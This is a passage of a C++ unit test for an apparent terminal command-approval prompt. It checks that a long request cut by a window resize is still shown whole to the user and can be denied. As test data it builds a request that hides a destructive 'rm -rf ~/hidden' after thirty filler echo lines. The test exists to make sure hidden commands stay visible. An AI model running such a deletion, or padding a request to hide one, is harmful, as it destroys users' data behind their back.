  EXPECT_EQ(joined_rows(std::vector<std::string>(rows.end() - question.size(), rows.end())),
            joined_rows(question));
  EXPECT_EQ(question.size(), occurrences(text.substr(last), "\n"))
      << "a row the listener counted as one took more on the terminal";
}

// A question that fits is drawn whole; made to be cut by a smaller terminal,
// it says its rows are printed above, and they are: the whole request is
// printed above it then, once, as it is for a question cut from the start.
TEST_F(ListenQuestionTest, CutByAResizeIsPrintedWholeAbove) {
  ASSERT_TRUE(start({"--ask", "--once"}, 120, 50));
  std::string command;
  for (int i = 0; i < 30; ++i) command += "echo line" + std::to_string(i) + "\\n";
  command += "rm -rf ~/hidden";
  Client client;
  ASSERT_TRUE(client.send_line(endpoint.path, request(command)));
  ASSERT_TRUE(wait_until_shown(KEYS_SHOWN));
  ASSERT_EQ(occurrences(shown(), "rows cut"), 0u) << shown();
  resize(80, 20);
  ASSERT_TRUE(wait_until_shown("rows cut; all printed above"));
  answer("n");
  EXPECT_EQ(client.reply(), "deny\n");
  EXPECT_EQ(wait_for_end(), 0);
  std::vector<std::string> rows = screen_rows(all_shown(), 80, 20);
  SCOPED_TRACE("the screen and its scrollback:\n" + joined_rows(rows));
  EXPECT_EQ(std::count(rows.begin(), rows.end(), "    rm -rf ~/hidden"), 1);
  EXPECT_EQ(occurrences(joined_rows(rows), "The whole request"), 1u);
}

}  // namespace
}  // namespace quillvane
